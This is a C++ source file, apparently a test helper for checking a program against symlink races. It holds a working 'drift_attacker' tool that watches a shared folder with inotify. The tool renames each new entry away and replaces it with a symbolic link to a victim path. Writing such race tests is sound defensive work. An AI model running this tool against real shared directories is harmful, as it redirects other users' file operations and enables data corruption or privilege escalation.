// SPDX-License-Identifier: MIT
// drift_attacker FOLDER VICTIM: another user who can write FOLDER, watching it. Every entry
// that appears there (made or renamed in) is renamed away at once and a symbolic link to
// VICTIM put under its name, so that a program that uses the name again reaches VICTIM
// instead. Says "ready" on standard output once it watches; runs until it is killed.
#include <sys/inotify.h>
#include <unistd.h>

#include <cstdio>
#include <cstring>
#include <set>
#include <string>

int main(int argc, char** argv) {
  if (argc != 3) {
    std::fprintf(stderr, "usage: drift_attacker FOLDER VICTIM\n");
    return 64;
  }
  const std::string folder = argv[1], victim = argv[2];
  const int watch = inotify_init1(IN_CLOEXEC);
  if (watch < 0 || inotify_add_watch(watch, folder.c_str(), IN_CREATE | IN_MOVED_TO) < 0) {
    std::perror("drift_attacker: inotify");
    return 71;
  }
  std::printf("ready\n");
  std::fflush(stdout);
  std::multiset<std::string> own;  // the events its own renames and links will bring, not swapped again
  int moved = 0;
  alignas(inotify_event) char buffer[64 * 1024];
  for (;;) {
    const ssize_t n = read(watch, buffer, sizeof buffer);
    if (n <= 0) continue;
    for (ssize_t at = 0; at < n;) {
      const auto* e = reinterpret_cast<const inotify_event*>(buffer + at);
      at += ssize_t(sizeof(inotify_event) + e->len);
      if (e->len == 0) continue;
      const std::string name = e->name;
      if (const auto it = own.find(name); it != own.end()) {
        own.erase(it);
        continue;
      }
      const std::string path = folder + "/" + name, away = ".moved-away-" + std::to_string(++moved);
      if (rename(path.c_str(), (folder + "/" + away).c_str()) != 0) continue;
      own.insert(away);
      if (symlink(victim.c_str(), path.c_str()) == 0) own.insert(name);
    }
  }
}
